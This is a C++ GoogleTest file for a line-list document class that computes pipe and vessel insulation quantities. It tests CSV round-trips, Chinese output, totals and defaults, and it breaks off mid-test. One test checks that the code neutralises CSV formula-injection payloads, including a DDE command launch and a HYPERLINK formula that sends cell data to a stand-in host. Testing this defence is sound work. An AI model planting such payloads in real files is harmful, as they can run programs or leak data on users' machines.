#include "linelist/document/document.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <cctype>
#include <filesystem>
#include <iterator>
#include <random>
#include <string>
#include <utility>
#include <vector>

#include "linelist/words/fault.h"
#include "support/Files.h"
#include "support/Process.h"
#include "support/Tools.h"

namespace {

namespace fs = std::filesystem;
using linelist::Column;
using linelist::Document;

// GoogleTest builds a new fixture object for each test, so tests share no folder member and may
// use the same file names.
class DocumentTest : public ::testing::Test {
 protected:
  std::string Write(const std::string& name, const std::string& bytes) {
    const fs::path path = dir_ / name;
    support::WriteFile(path, bytes);
    return path.string();
  }
  // tarvalin-batch --excel-csv on a file, its output file.
  std::string Batch(const std::string& input, std::vector<std::string> options = {}) {
    // The output name is the same on every call, so the function returns the bytes and not the
    // path, which the next run writes to again.
    const fs::path out = dir_ / "batch-out.csv";
    // The caller's options come first, then the fixed ones with the input and output.
    options.insert(options.end(), {"--excel-csv", input, "-o", out.string()});
    const support::ProcessResult run = support::RunProgram(TARVALIN_BATCH_EXE, options);
    // Status 1 is accepted because a list with a faulty line still has an output to compare; a
    // refused file gives 2, as BatchErrors shows. The check is an EXPECT because GoogleTest's
    // ASSERT macros need a function that returns void.
    EXPECT_TRUE(run.exitCode == 0 || run.exitCode == 1) << input << ": " << run.err;
    return support::ReadFile(out);
  }
  // tarvalin-batch's exit status and standard error.
  static std::pair<int, std::string> BatchErrors(const std::string& input) {
    const support::ProcessResult run = support::RunProgram(TARVALIN_BATCH_EXE, {input});
    return {run.exitCode, run.err};
  }

  // Must stay above dir_: members are initialised in the order they are declared, and dir_ takes
  // its value from temp_.
  support::TempDir temp_{"document"};
  const fs::path dir_ = temp_.Path();
};

// The UTF-8 byte order mark, with which the saved text is expected to begin.
const std::string kBom = "\xEF\xBB\xBF";
// Begins with a comma because it is appended to a list's input columns: the result columns follow
// them, and the error comes last.
const std::string kHeader =
    ",equivalent_diameter,nozzle_area,nozzle_volume,anticorrosion_area_m2,"
    "insulation_surface_m2,insulation_volume_m3,error\r\n";

TEST_F(DocumentTest, SavedFileReadsBackByteForByteWithUnknownColumnsInOrder) {
  const std::string saved =
      kBom + "备注,kind,line,管道直径(mm),length,project,thickness,extra" + kHeader +
      "\"a, \"\"quoted\"\"\r\nnote\",pipe,P-101, 100 ,10,North plant,50,x" +
      ",,,,3.14,6.7,0.25,\r\n"
      ",设备,V-1,1000,3000,,50,,,0,0,10.68,12.03,0.58,\r\n"
      "kept,pipe,P-9,abc,10,,50,,,,,,,,diameter: 'abc' is not a valid floating point value\r\n"
      ",pipe total,,,,,,,,,,3.14,6.7,0.25,\r\n"
      ",vessel total,,,,,,,,,,10.68,12.03,0.58,\r\n";
  const std::string path = Write("saved.csv", saved);
  const Document doc = Document::Read(path, '.');
  EXPECT_EQ(doc.Project(), "North plant");
  ASSERT_EQ(doc.RowCount(), 3u);
  EXPECT_EQ(doc.Field(0, 0), "a, \"quoted\"\r\nnote");
  EXPECT_EQ(doc.Field(0, doc.IndexOf(Column::Diameter)), " 100 ");
  EXPECT_EQ(doc.ResultsOf(1).insulationVolume, "0.58");
  EXPECT_EQ(doc.ErrorCount(), 1);
  EXPECT_EQ(doc.CsvText(), saved);
  // Streamed to a file as the sheet saves it: the same bytes.
  const fs::path again = dir_ / "again.csv";
  linelist::WriteCsvFile(doc, again.string());
  EXPECT_EQ(support::ReadFile(again), saved);
  // The tool that writes such files agrees with the document, to the byte.
  EXPECT_EQ(Batch(path), saved);
}

// A note or a column of one's own received as a formula is not evaluated by
// the spreadsheet that opens the saved list or tarvalin-batch --excel-csv:
// it is written behind an apostrophe, as spreadsheets keep such text, and
// reads back as it was. Plain numbers and other text are written as they are.
TEST_F(DocumentTest, TextThatLooksLikeAFormulaIsKeptFromSpreadsheetsAndReadsBackAsItWas) {
  const struct {
    const char* text;
    const char* written;  // in the CSV for spreadsheets
  } cases[] = {
      {"=HYPERLINK(\"http://x.example/?\"&A1,\"点击\")",
       "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"点击\"\")\""},
      {"=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"},
      {"=WEBSERVICE(\"http://x.example\")", "\"'=WEBSERVICE(\"\"http://x.example\"\")\""},
      {"+1+2", "'+1+2"},
      {"-2+3", "'-2+3"},
      {"@SUM(A1:A2)", "'@SUM(A1:A2)"},
      {"\tx", "'\tx"},
      {"\rx", "\"'\rx\""},
      {"'=x", "''=x"},
      {"''+x", "'''+x"},
      {"-5", "-5"},
      {"+3.5", "+3.5"},
      {"-1e5", "-1e5"},
      {"'-5", "'-5"},
      {"-", "-"},
      {"'", "'"},
      {"it's", "it's"},
      {"a=b", "a=b"},
  };
  Document doc('.');
  const int notes = doc.ColumnFor("notes");
  ASSERT_GE(notes, 0);
  const int own = doc.AddColumn("own");
  for (const auto& c : cases) {
    std::vector<std::string> line(doc.ColumnCount());
    line[doc.IndexOf(Column::Kind)] = "pipe";
    line[doc.IndexOf(Column::Diameter)] = "100";
    line[doc.IndexOf(Column::Length)] = "10";
    line[doc.IndexOf(Column::Thickness)] = "50";
    line[notes] = c.text;
    line[own] = c.text;
    doc.InsertRows(doc.RowCount(), {line});
  }
  const std::string text = doc.CsvText();
  const std::string path = Write("saved.csv", text);
  const Document back = Document::Read(path, '.');
  ASSERT_EQ(back.RowCount(), std::size(cases));
  for (std::size_t row = 0; row < std::size(cases); ++row) {
    const auto& c = cases[row];
    SCOPED_TRACE(c.text);
    EXPECT_NE(text.find(std::string(",") + c.written + "," + c.written + ","), std::string::npos)
        << text;
    EXPECT_EQ(back.Field(row, notes), c.text);
    EXPECT_EQ(back.Field(row, own), c.text);
  }
  EXPECT_EQ(back.CsvText(), text);
  // tarvalin-batch writes the same for spreadsheets; its plain CSV, for
  // programs, keeps a formula as it is, and reads back as it was too.
  EXPECT_EQ(Batch(path), text);
  const fs::path plain = dir_ / "plain.csv";
  const support::ProcessResult run =
      support::RunProgram(TARVALIN_BATCH_EXE, {path, "-o", plain.string()});
  ASSERT_EQ(run.exitCode, 0) << run.err;
  const std::string programs = support::ReadFile(plain);
  EXPECT_NE(programs.find(",=cmd|' /C calc'!A0,"), std::string::npos) << programs;
  EXPECT_NE(programs.find(",''=x,"), std::string::npos) << programs;
  const Document fromPlain = Document::Read(plain.string(), '.');
  for (std::size_t row = 0; row < std::size(cases); ++row) {
    EXPECT_EQ(fromPlain.Field(row, notes), cases[row].text);
  }
}

TEST_F(DocumentTest, BatchOutputReadBackIsRecomputedNotDuplicated) {
  // Has a nozzle, a note and a length that cannot be read, so that item results, an unknown column
  // and an error text all make the round trip.
  const std::string input = Write("in.csv",
                                  "kind,diameter,length,thickness,nozzles,note\n"
                                  "pipe,100,10,50,,first\n"
                                  "vessel,1000,3000,50,500x200,\n"
                                  "pipe,88.9,oops,30,,bad\n");
  const std::string once = Batch(input);
  const std::string twice = Batch(Write("once.csv", once));
  EXPECT_EQ(twice, once);

  const Document doc = Document::Read(Write("once2.csv", once), '.');
  // The batch output has 13 columns, these six and seven for results and error.
  ASSERT_EQ(doc.Header().size(), 6u);  // no result column taken for an input
  EXPECT_EQ(doc.RowCount(), 3u);       // no totals row taken for a line
  EXPECT_EQ(doc.CsvText(), once);

  // A stale result in the file is recomputed, not believed.
  std::string stale = once;
  // The first "3.14" in the file is the first pipe's area, as the header holds no such text. The
  // new text has the same length, and the pipe's other cells are left alone.
  stale.replace(stale.find("3.14"), 4, "9.99");
  EXPECT_EQ(Document::Read(Write("stale.csv", stale), '.').CsvText(), once);
}

// A list made in the sheet is written in Chinese, what an estimator's
// spreadsheet shows: captions, result columns, tracing, totals rows and
// errors. Read again, its result columns and totals rows are recomputed, and
// it is written again (by the sheet and by tarvalin-batch) byte for byte.
TEST_F(DocumentTest, AListMadeInTheSheetIsWrittenInChineseAndReadBackAsItStood) {
  Document doc;
  const auto line = [&](std::initializer_list<std::pair<const char*, const char*>> cells) {
    std::vector<std::string> fields(doc.ColumnCount());
    for (const auto& [name, text] : cells) fields[doc.ColumnFor(name)] = text;
    return fields;
  };
  doc.InsertRows(
      0, {line({{"kind", "管道"},
                {"line", "P-1"},
                {"diameter", "100"},
                {"length", "10"},
                {"thickness", "50"},
                {"tracing_diameter", "25"},
                {"tracing", "双管"}}),
          line({{"kind", "管道"}, {"diameter", "abc"}, {"length", "10"}, {"thickness", "50"}}),
          line({{"kind", "设备"}, {"diameter", "1000"}, {"length", "3000"}, {"thickness", "50"}})});
  doc.SetProject("一号装置");
  const std::string saved = doc.CsvText();
  const std::string header = saved.substr(0, saved.find("\r\n") + 2);
  EXPECT_EQ(header.substr(0, header.find("封头数量")),
            kBom + "类型,管线号/位号,直径(mm),长度（管道 m／设备 mm）,绝热层厚度(mm),");
  for (const char* captions : {",备注,工程名称,当量直径(mm),管口面积(m2),管口体积(m3),",
                               ",防腐面积(m2),绝热外表面积(m2),绝热体积(m3),", ",错误\r\n"}) {
    EXPECT_NE(header.find(captions), std::string::npos) << captions << "\n" << header;
  }
  // No column's own English name: only the units are in Latin letters.
  std::string letters = header;
  for (const std::string unit : {"mm", "m2", "m3", " m"}) {
    for (std::size_t at; (at = letters.find(unit)) != std::string::npos;) letters.erase(at, 2);
  }
  std::erase_if(letters, [](char c) { return !std::isalpha(static_cast<unsigned char>(c)); });
  EXPECT_EQ(letters, "") << header;
  EXPECT_NE(saved.find(",双管,"), std::string::npos) << saved;
  EXPECT_NE(saved.find("\r\n管道合计,"), std::string::npos) << saved;
  EXPECT_NE(saved.find("\r\n设备合计,"), std::string::npos) << saved;
  EXPECT_NE(saved.find(",直径(mm)：“abc”不是有效的数字"), std::string::npos) << saved;
  for (const char* english : {"pipe total", "kind,", "wide", "single", "error", "project"}) {
    EXPECT_EQ(saved.find(english), std::string::npos) << english << "\n" << saved;
  }

  const std::string path = Write("chinese.csv", saved);
  const Document read = Document::Read(path, '.');
  EXPECT_EQ(read.Header(), doc.Header());  // no result column taken for an input
  ASSERT_EQ(read.RowCount(), 3u);          // no totals row taken for a line
  EXPECT_EQ(read.Project(), "一号装置");
  EXPECT_EQ(read.ResultsOf(0).anticorrosionArea, doc.ResultsOf(0).anticorrosionArea);
  EXPECT_EQ(read.CsvText(), saved);
  EXPECT_EQ(Batch(path), saved);
}

TEST_F(DocumentTest, EncodingsAndMalformedFiles) {
  // "管道" in GB18030.
  const std::string gb = "kind,diameter,length,thickness\n\xB9\xDC\xB5\xC0,100,10,50\n";
  const Document doc = Document::Read(Write("gb.csv", gb), '.');
  EXPECT_EQ(doc.Field(0, 0), "管道");
  EXPECT_EQ(doc.ResultsOf(0).anticorrosionArea, "3.14");

  try {
    Document::Read(
        Write("bad.csv", "kind,diameter,length,thickness\npipe,1,2,3\npipe,\"1\"x,2,3\n"), '.');
    FAIL() << "a malformed file was read";
  } catch (const linelist::ListError& e) {
    EXPECT_EQ(e.line, 3);
  }
  EXPECT_THROW(Document::Read(Write("nohead.csv", "kind,length\n"), '.'), std::runtime_error);
  EXPECT_THROW(Document::Read((dir_ / "missing.csv").string(), '.'), std::runtime_error);
}

TEST_F(DocumentTest, EditsAdjustTotalsAsAFullRecomputeWould) {
  Document doc;
  const auto at = [&](Column c) { return static_cast<std::size_t>(doc.IndexOf(c)); };
  std::vector<std::string> pipe(doc.ColumnCount()), vessel(doc.ColumnCount());
  pipe[at(Column::Kind)] = "pipe";
  pipe[at(Column::Diameter)] = "100";
  pipe[at(Column::Length)] = "10";
  pipe[at(Column::Thickness)] = "50";
  vessel[at(Column::Kind)] = "设备";
  vessel[at(Column::Diameter)] = "1000";
  vessel[at(Column::Length)] = "3000";
  vessel[at(Column::Thickness)] = "50";
  // Totals are kept by kind, pipes first here: the two pipes give 2 × π × 10 × 0.1 = 6.28.
  doc.InsertRows(0, {pipe, vessel, pipe});
  ASSERT_EQ(doc.Totals().size(), 2u);
  EXPECT_EQ(doc.Totals()[0].shown[0], "6.28");

  // From here on the totals change step by step. The last pipe grows to 20 m, the vessel turns
  // faulty, the move brings that vessel to row 0 and the removal takes it out. A sound vessel is
  // then put in front, so both kinds end with a total.
  doc.SetField(2, at(Column::Length), "20");
  doc.SetField(1, at(Column::Diameter), "x");
  doc.MoveRow(0, 2);
  doc.RemoveRows(0, 1);
  doc.InsertRows(0, {vessel});
  doc.SetProject("P");

  // The running totals equal those of the same lines read afresh.
  const std::string path = Write("edited.csv", doc.CsvText());
  const Document fresh = Document::Read(path, '.');
  // The loop uses one index for both lists, so their sizes must agree first.
  ASSERT_EQ(fresh.Totals().size(), doc.Totals().size());
  for (std::size_t k = 0; k < doc.Totals().size(); ++k) {
    EXPECT_EQ(doc.Totals()[k].shown, fresh.Totals()[k].shown);
    EXPECT_EQ(doc.Totals()[k].lines, fresh.Totals()[k].lines);
  }
  EXPECT_EQ(doc.Totals()[0].shown[0], "9.42");  // 3.14 + 6.28
  EXPECT_EQ(doc.ErrorCount(), fresh.ErrorCount());
  EXPECT_EQ(fresh.Project(), "P");
  EXPECT_EQ(fresh.CsvText(), doc.CsvText());
}

// Every group of the summary as its cells, one string a group.
std::vector<std::string> SummaryTexts(const std::vector<linelist::SummaryRow>& rows) {
  std::vector<std::string> texts;
  for (const linelist::SummaryRow& row : rows) {
    std::string text;
    for (const std::string& cell : linelist::SummaryCells(row)) text += cell + "|";
    texts.push_back(text);
  }
  return texts;
}

std::vector<std::string> TotalsTexts(const std::vector<linelist::KindTotals>& rows) {
  std::vector<std::string> texts;
  for (const linelist::KindTotals& t : rows) {
    texts.push_back(std::string(linelist::KindName(t.kind)) + " " + std::to_string(t.lines) + " " +
                    t.shown[0] + " " + t.shown[1] + " " + t.shown[2]);
  }
  return texts;
}

// The bill as its rows' cells, numbered in the lines' order, and each row's norm lines.
std::vector<std::string> BillTexts(const std::vector<linelist::BillRow>& rows) {
  std::vector<std::string> texts;
  for (std::size_t i = 0; i < rows.size(); ++i) {
    std::string text;
    for (const std::string& cell : linelist::BillCells(rows[i], i + 1)) text += cell + "|";
    for (const linelist::NormRow& norm : rows[i].norm) {
      text += norm.description + " " + norm.unit + " " + norm.quantity + "|";
    }
    texts.push_back(text);
  }
  return texts;
}

// The summary, the totals, the bill and the error count, kept line by line
// through random edits and reorderings, stay exactly those of the same list
// read afresh.
TEST_F(DocumentTest, TheSummaryAndTotalsKeptLineByLineAreThoseOfAFullRecompute) {
  Document doc;
  const auto at = [&](Column c) { return static_cast<std::size_t>(doc.IndexOf(c)); };
  const std::vector<std::string> kinds = {"pipe",   "管道",  "vessel", "dome",
                                          "turnup", "valve", "",       "x"};
  const std::vector<std::string> diameters = {"57",     "DN50", "DN100", "108", "100.0",
                                              "１０８", "219",  "abc",   ""};
  const std::vector<std::string> thicknesses = {"40", "50", "50.0", "60", "", "-1"};
  const std::vector<std::string> editions = {"", "", "2000", "2015", "1999"};
  std::mt19937 random(20270103);
  const auto pick = [&](const std::vector<std::string>& from) {
    return from[std::uniform_int_distribution<std::size_t>(0, from.size() - 1)(random)];
  };
  const auto line = [&] {
    std::vector<std::string> fields(doc.ColumnCount());
    fields[at(Column::Kind)] = pick(kinds);
    fields[at(Column::Diameter)] = pick(diameters);
    fields[at(Column::Length)] = pick({"10", "3000", "2"});
    fields[at(Column::Thickness)] = pick(thicknesses);
    fields[at(Column::Edition)] = pick(editions);
    fields[at(Column::DomeRadius)] = "3000";
    fields[at(Column::DomeRise)] = "500";
    fields[at(Column::TurnupWidth)] = "50";
    fields[at(Column::Count)] = pick({"", "2"});
    return fields;
  };
  std::vector<linelist::Line> start;
  for (int i = 0; i < 40; ++i) start.push_back(line());
  doc.InsertRows(0, start);
  ASSERT_FALSE(doc.Summary().empty());   // kept from here on
  ASSERT_FALSE(doc.BillRows().empty());  // and the bill

  const std::vector<Column> edited = {Column::Kind, Column::Diameter, Column::Thickness,
                                      Column::Edition, Column::Length};
  for (int step = 0; step < 400; ++step) {
    const auto rows = doc.RowCount();
    const auto row = [&] {
      return std::uniform_int_distribution<std::size_t>(0, rows - 1)(random);
    };
    switch (std::uniform_int_distribution<int>(0, 10)(random)) {
      case 0:
        doc.InsertRows(rows == 0 ? 0 : row(), {line(), line()});
        break;
      case 1:
        if (rows > 2) doc.RemoveRows(row() % (rows - 2), 2);
        break;
      case 2:
        if (rows > 1) doc.MoveRow(row(), row());
        break;
      case 3:
        doc.SetDefaults(pick({"", "2015"}), pick({"", "1.5"}), pick({"", "iso", "metric"}));
        break;
      case 10: {
        // A sort's new order, the lines moved as they are.
        std::vector<std::size_t> order(rows);
        for (std::size_t i = 0; i < rows; ++i) order[i] = i;
        std::shuffle(order.begin(), order.end(), random);
        doc.Reorder(order);
        break;
      }
      case 4:
        doc.SetBrackets(
            *linelist::ReadBrackets(pick({"", "pipe d 57 108", "pipe t 50; dome t 40"}), '.'));
        break;
      default:
        if (rows > 0) {
          const Column c = edited[std::uniform_int_distribution<std::size_t>(0, 4)(random)];
          doc.SetField(row(), at(c),
                       pick(c == Column::Kind       ? kinds
                            : c == Column::Diameter ? diameters
                            : c == Column::Edition  ? editions
                                                    : thicknesses));
        }
    }
    if (step % 50 != 49) continue;
    SCOPED_TRACE("after step " + std::to_string(step));
    const Document fresh = Document::Read(Write("fresh.csv", doc.CsvText()), '.');
    ASSERT_EQ(fresh.RowCount(), doc.RowCount());
    EXPECT_EQ(SummaryTexts(doc.Summary()), SummaryTexts(fresh.Summary()));
    EXPECT_EQ(TotalsTexts(doc.Totals()), TotalsTexts(fresh.Totals()));
    EXPECT_EQ(BillTexts(doc.BillRows()), BillTexts(fresh.BillRows()));
    EXPECT_EQ(doc.ErrorCount(), fresh.ErrorCount());
  }
  // A kept group goes with its last line.
  doc.RemoveRows(0, doc.RowCount());
  EXPECT_TRUE(doc.Summary().empty());
  EXPECT_TRUE(doc.Totals().empty());
  EXPECT_EQ(doc.ErrorCount(), 0);
}

// A copy shares the lines until either changes one: each then has its own.
TEST_F(DocumentTest, ACopyKeepsItsLinesWhateverTheOtherDoes) {
  Document doc;
  const auto at = [&](Column c) { return static_cast<std::size_t>(doc.IndexOf(c)); };
  std::vector<std::string> pipe(doc.ColumnCount());
  pipe[at(Column::Kind)] = "pipe";
  pipe[at(Column::Diameter)] = "DN100";
  pipe[at(Column::Length)] = "10";
  pipe[at(Column::Thickness)] = "50";
  doc.InsertRows(0, {pipe, pipe, pipe});
  ASSERT_EQ(doc.Summary().size(), 1u);
  const std::string before = doc.CsvText();
  Document copy = doc;
  doc.SetField(0, at(Column::Length), "20");
  doc.RemoveRows(1, 1);
  doc.SetDefaults("", "", "iso");
  doc.SetBrackets(*linelist::ReadBrackets("pipe d 100", '.'));
  EXPECT_EQ(copy.CsvText(), before);
  EXPECT_EQ(SummaryTexts(copy.Summary()),
            (std::vector<std::string>{"管道|2000|108|50|3|30.00||10.17|20.85|0.78|"}));
  const std::string edited = doc.CsvText();
  copy.SetField(2, at(Column::Diameter), "57");
  EXPECT_EQ(doc.CsvText(), edited);
  EXPECT_NE(copy.CsvText(), before);
}

// A sort moves the lines as they are: each keeps its texts, results and
// stray-byte mark (the Chinese text makes the file UTF-8 with one stray byte), a copy taken before
// keeps the old order, and the bill is numbered by the new order, as if the lines had been taken
// out and put back in it, also after later edits.
TEST_F(DocumentTest, ReorderedLinesAreThoseTakenOutAndPutBackInTheNewOrder) {
  const std::string path = Write("order.csv",
                                 "kind,line,diameter,length,thickness,notes\n"
                                 "vessel,V1,1000,3000,40,保温良好\n"
                                 "vessel,V2,1000,3000,50\n"
                                 "pipe,P3,108,10,50,caf\xE9\n"
                                 "pipe,P4,108,10,50\n");
  Document doc = Document::Read(path, '.');
  ASSERT_EQ(doc.StrayByteRows(), (std::vector<std::size_t>{2}));
  ASSERT_FALSE(doc.Summary().empty());
  ASSERT_EQ(doc.BillRows().front().FeatureText(), "1.绝热厚度：40mm");
  const Document copy = doc;
  const std::string before = doc.CsvText();

  const std::vector<std::size_t> order = {2, 1, 3, 0};
  Document moved = Document::Read(path, '.');
  moved.BillRows();
  std::vector<linelist::Line> lines = moved.RemoveRows(0, moved.RowCount());
  std::vector<linelist::Line> sorted;
  for (std::size_t from : order) sorted.push_back(lines[from]);
  moved.InsertRows(0, sorted);
  doc.Reorder(order);

  const auto same = [&] {
    EXPECT_EQ(doc.CsvText(), moved.CsvText());
    EXPECT_EQ(BillTexts(doc.BillRows()), BillTexts(moved.BillRows()));
    EXPECT_EQ(SummaryTexts(doc.Summary()), SummaryTexts(moved.Summary()));
    EXPECT_EQ(TotalsTexts(doc.Totals()), TotalsTexts(moved.Totals()));
    EXPECT_EQ(doc.StrayByteRows(), moved.StrayByteRows());
  };
  same();
  EXPECT_EQ(doc.StrayByteRows(), (std::vector<std::size_t>{0}));
  EXPECT_EQ(doc.Field(1, 1), "V2");
  EXPECT_EQ(doc.BillRows().front().FeatureText(), "1.绝热厚度：50mm");
  EXPECT_EQ(copy.CsvText(), before);
  // The line now first but one takes the other vessel's thickness, the
  // first vessel another: the bill follows where each item now first is.
  const std::size_t thickness = static_cast<std::size_t>(doc.IndexOf(Column::Thickness));
  for (Document* d : {&doc, &moved}) {
    d->SetField(1, thickness, "40");
    d->SetField(3, thickness, "60");
  }
  same();
  EXPECT_EQ(doc.BillRows().front().FeatureText(), "1.绝热厚度：40mm");
  EXPECT_THROW(doc.Reorder(std::vector<std::size_t>{0, 1}), std::invalid_argument);
}

TEST_F(DocumentTest, ProjectNameSurvivesAnEmptyList) {
  Document doc;
  // The name has no line to stand on, yet it has to reach the file, and what carries it must not
  // come back as a line.
  doc.SetProject("Empty project");
  const Document back = Document::Read(Write("empty.csv", doc.CsvText()), '.');
  EXPECT_EQ(back.Project(), "Empty project");
  EXPECT_EQ(back.Header(), doc.Header());
  EXPECT_EQ(back.RowCount(), 0u);
}

TEST_F(DocumentTest, TheListsDefaultsRuleTheLinesThatLeaveTheirsEmpty) {
  // The defaults' columns under a caption and a name, each at its own place.
  const std::string path =
      Write("defaults.csv",
            "kind,默认定额版本,diameter,length,thickness,edition,head_factor,default_head_factor\n"
            "pipe,2015,100,10,50,,,1.5\n"
            "pipe,,100,10,50,2000,,\n"
            "vessel,,1000,3000,50,,,\n"
            "vessel,,1000,3000,50,,1.6,\n");
  // The first line gives both defaults, 2015 and 1.5; the lines after it leave them empty and
  // still follow them.
  Document doc = Document::Read(path, '.');
  EXPECT_EQ(doc.Defaults(), (linelist::Rule{quantities::Edition::E2015, 1.5L}));
  EXPECT_EQ(doc.Header().size(), 6u);  // the defaults are no columns of the lines
  // Fetches the results anew on each call, so the same helper shows the values before and after
  // the defaults change.
  const auto shown = [&](std::size_t row) {
    const linelist::Results& r = doc.ResultsOf(row);
    return r.anticorrosionArea + " " + r.insulationSurface + " " + r.insulationVolume;
  };
  // The 2015 edition leaves out the 0.0082 m allowance: π × 10 × 0.205 = 6.44, against 6.7 in the
  // next row.
  EXPECT_EQ(shown(0), "3.14 6.44 0.25");
  EXPECT_EQ(shown(1), "3.14 6.7 0.25");  // its own 2000 edition
  EXPECT_EQ(shown(2), "10.6 11.85 0.58");
  // Edition and head factor are settled one by one: S2 is π × 3 × 1.105 + 1.6 × π × 0.5525² =
  // 11.95, the 2015 formula with the line's own 1.6.
  EXPECT_EQ(shown(3), "10.68 11.95 0.58");  // its own head factor, the list's edition
  const std::string saved = doc.CsvText();
  // Cuts at the first carriage return, which leaves the header line. The defaults' columns must be
  // back at their old places under their old captions.
  EXPECT_EQ(saved.substr(0, saved.find('\r')),
            kBom +
                "kind,默认定额版本,diameter,length,thickness,edition,head_factor,"
                "default_head_factor,equivalent_diameter,nozzle_area,nozzle_volume,"
                "anticorrosion_area_m2,insulation_surface_m2,insulation_volume_m3,error");
  EXPECT_EQ(Batch(path), saved);

  // Back to the program's own rule: the lines that follow the list change,
  // and the totals with them, as if the file were read afresh.
  doc.SetDefaults("", "");
  EXPECT_EQ(shown(0), "3.14 6.7 0.25");
  EXPECT_EQ(shown(2), "10.68 12.03 0.58");
  // Its own 1.6 equals the program's factor, so this line now matches the vessel above it.
  EXPECT_EQ(shown(3), "10.68 12.03 0.58");
  const Document fresh = Document::Read(Write("changed.csv", doc.CsvText()), '.');
  EXPECT_EQ(fresh.Defaults(), linelist::Rule{});
  EXPECT_EQ(fresh.CsvText(), doc.CsvText());
  EXPECT_EQ(fresh.Totals()[1].shown, doc.Totals()[1].shown);

  // A default that cannot be read changes nothing.
  EXPECT_THROW(doc.SetDefaults("2015", "0"), std::runtime_error);
  // The 2015 in the refused call was readable, but it is not applied by itself: both values are
  // taken or neither.
  EXPECT_EQ(doc.Defaults(), linelist::Rule{});
  EXPECT_EQ(doc.PropertyText(linelist::Property::DefaultEdition), "");

  // Set on a list without lines, they hold a line of their own and come back.
  Document empty;
  // The line that carries these defaults in the file is not counted when it is read back, hence
  // the row count of 0 below.
  empty.SetDefaults("2015", "1.5");
  const Document back = Document::Read(Write("empty.csv", empty.CsvText()), '.');
  EXPECT_EQ(back.Defaults(), empty.Defaults());
  EXPECT_EQ(back.RowCount(), 0u);
  EXPECT_EQ(back.CsvText(), empty.CsvText());
}

// The sheet refuses such a file with its line, tarvalin-batch says the same.
TEST_F(DocumentTest, DefaultsThatCannotBeReadAreRefusedAtTheirLine) {
  const std::string header = "kind,diameter,length,thickness,default_edition,default_head_factor\n";
  const struct {
    std::string lines;
    long line;
    std::string message;
  } cases[] = {
      {"pipe,100,10,50,1999,\n", 2, "default_edition: '1999' is not 2000 or 2015"},
      {"pipe,100,10,50,,-1\n", 2, "default_head_factor: '-1' is not a positive number"},
      {"pipe,100,10,50,,abc\n", 2,
       "default_head_factor: 'abc' is not a valid floating point value"},
      {"pipe,100,10,50,2015,\npipe,100,10,50,2015,\npipe,100,10,50,2000,\n", 4,
       "default_edition: '2000' is not the list's default, which its first line gives ('2015'); "
       "a line's own rule goes in edition"},
      {"pipe,100,10,50,,\npipe,100,10,50,,1.5\n", 3,
       "default_head_factor: '1.5' is not the list's default, which its first line gives (none); "
       "a line's own rule goes in head_factor"},
  };
  for (const auto& c : cases) {
    const std::string path = Write("bad.csv", header + c.lines);
    try {
      Document::Read(path, '.');
      ADD_FAILURE() << "read: " << c.lines;
    } catch (const linelist::ListError& e) {
      EXPECT_EQ(e.line, c.line) << c.lines;
      EXPECT_EQ(e.what(), c.message);
    }
    EXPECT_EQ(BatchErrors(path),
              std::make_pair(2, path + ":" + std::to_string(c.line) + ": " + c.message + "\n"));
  }
}

// The list's layer_base lays every layer on the inner layer's outer diameter
// (the worked pipe's second layer on 393 mm, not 399), in the sheet and the
// batch tool alike, kept through a change of the defaults; a base it does
// not know is refused at its line.
TEST_F(DocumentTest, TheListsLayerBase) {
  const std::string header = "kind,diameter,length,thickness,edition,layer_base\n";
  for (const auto& [base, volume] : {std::pair{"", "46.34"},
                                     {"norm", "46.34"},
                                     {"outer", "45.99"},
                                     {"内层外径 D+2δ", "45.99"}}) {
    SCOPED_TRACE(base);
    const std::string path = Write("layers.csv", header + "pipe,273,300,60+60,2015," + base + "\n");
    Document doc = Document::Read(path, '.');
    EXPECT_EQ(doc.ResultsOf(0).insulationVolume, volume);
    doc.SetDefaults("2015", "");
    EXPECT_EQ(doc.ResultsOf(0).insulationVolume, volume);
    EXPECT_NE(Batch(path).find("," + std::string(volume) + ","), std::string::npos);
  }
  const std::string path = Write("bad.csv", header + "pipe,273,300,60+60,2015,inner\n");
  EXPECT_EQ(BatchErrors(path),
            std::make_pair(2, path + ":2: layer_base: 'inner' is not norm (D + 2.1δ) or outer "
                                     "(D + 2δ)\n"));
}

// A list with a joints column gets joint_area_m2 before the error, written
// by the batch tool and the sheet alike and dropped again when read back;
// a list without one is written as it always was.
TEST_F(DocumentTest, JointAreasOnlyInAListThatGivesJoints) {
  const std::string path = Write("joints.csv",
                                 "kind,diameter,length,thickness,joints\n"
                                 "pipe,108,100,50,10\n"
                                 "pipe,630,100,50,3\n"
                                 "pipe,108,100,50,\n"
                                 "pipe,108,100,50,1.5\n");
  const std::string written =
      kBom +
      "kind,diameter,length,thickness,joints,equivalent_diameter,nozzle_area,nozzle_volume,"
      "anticorrosion_area_m2,insulation_surface_m2,insulation_volume_m3,joint_area_m2,error\r\n"
      "pipe,108,100,50,10,,,,33.93,69.49,2.59,1.36,\r\n"
      // 630 mm: 600 mm of pipe a joint, π × 0.63 × 0.6 × 3.
      "pipe,630,100,50,3,,,,197.92,233.48,11.06,3.56,\r\n"
      "pipe,108,100,50,,,,,33.93,69.49,2.59,,\r\n"
      "pipe,108,100,50,1.5,,,,,,,,joints: '1.5' is not a whole number of 0 or more\r\n";
  const std::string batch = Batch(path);
  EXPECT_EQ(batch.substr(0, written.size()), written);
  // Read back, the area is recomputed, not kept as an input.
  const std::string again = Write("again.csv", batch);
  EXPECT_EQ(Batch(again), batch);
  Document doc = Document::Read(again, '.');
  EXPECT_EQ(doc.ColumnCount(), 5u);
  EXPECT_EQ(doc.ResultsOf(0).jointArea, "1.36");
  const std::string plain = Write("plain.csv", "kind,diameter,length,thickness\npipe,108,100,50\n");
  EXPECT_EQ(Batch(plain).find("joint"), std::string::npos);
}

// The sheet's 导出 Excel: the document's lines, project and results, the
// results as numbers; a folder that is not there is an error, not a file.
TEST_F(DocumentTest, AWorkbookHoldsTheResultsAsNumbers) {
  Document doc;
  doc.SetProject("一号装置");
  std::vector<std::string> pipe(doc.ColumnCount());
  pipe[doc.IndexOf(Column::Kind)] = "管道";
  pipe[doc.IndexOf(Column::Diameter)] = "100";
  pipe[doc.IndexOf(Column::Length)] = "10";
  pipe[doc.IndexOf(Column::Thickness)] = "50";
  pipe[1] = "P-101";
  ASSERT_EQ(doc.ColumnFor("line"), 1);
  doc.InsertRows(0, {pipe});
